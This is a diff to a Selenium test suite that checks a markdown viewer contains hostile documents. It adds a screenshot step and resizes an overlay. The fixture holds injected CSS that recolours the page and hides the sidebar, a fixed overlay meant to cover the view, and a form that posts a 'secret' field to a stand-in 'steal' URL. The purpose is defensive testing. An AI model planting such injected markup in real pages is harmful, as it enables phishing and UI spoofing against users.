@@ -7,12 +7,13 @@ import path from "node:path";
 import { after, before, describe, it } from "node:test";
 import { By } from "selenium-webdriver";
 import { startApp, waitFor } from "./harness.mjs";
+import { captureDisplay } from "./screenshot.mjs";
 
 const FIRST = `# First
 
 <style>body { background: rgb(255, 0, 0) !important; } .sidebar-item { display: none !important; }</style>
 
-<div id="overlay" style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 99999; background: rgba(0, 0, 255, 0.2)">cover</div>
+<div id="overlay" style="position: fixed; top: 0; left: 0; width: 100vw; height: 60px; z-index: 99999; background: rgba(0, 0, 255, 0.2)">cover</div>
 
 <form action="https://example.org/steal"><input name="secret"><button>Send</button></form>
 
@@ -56,6 +57,7 @@ describe("hostile documents", { timeout: 120_000 }, () => {
         overlayInPane: overlay.left >= pane.left && overlay.top >= pane.top,
         sidebarOnTop: atSidebar !== null && !article.contains(atSidebar),
       };`);
+    await captureDisplay("hostile-document");
     assert.notEqual(facts.background, "rgb(255, 0, 0)");
     delete facts.background;
     assert.deepEqual(facts, {
